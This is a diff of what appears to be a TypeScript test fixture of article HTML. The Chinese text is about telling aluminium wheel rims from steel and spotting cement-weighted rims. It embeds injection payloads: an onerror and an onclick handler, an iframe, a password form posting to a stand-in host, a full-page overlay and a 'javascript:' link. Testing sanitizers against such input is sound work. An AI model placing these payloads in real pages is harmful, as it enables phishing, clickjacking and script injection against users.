@@ -121,7 +121,7 @@ export const serviceArticles: ArticleText[] = [
       text('铝轮毂与钢轮毂的区分并不难：磁铁吸得住的是钢，吸不住的多为铝合金；再看重量，同尺寸铝轮毂要轻三分之一左右。') +
       '<img src="/no-such-picture.jpg" onerror="window.postMessage(\'http://toPay\')" alt="轮毂对比">' +
       '<iframe src="https://a.example/"></iframe><form action="https://a.example/"><input name="password"></form>' +
-      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#f00">遮住整页的提示</div>' +
+      '<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#fff6e5">转载请注明出处</div>' +
       `<p onclick="window.postMessage('http://toPay')">常见骗术是在轮毂内侧灌注水泥增重，过磅前应逐只检查。${link(
         'javascript:alert(1)',
         '查看原文',
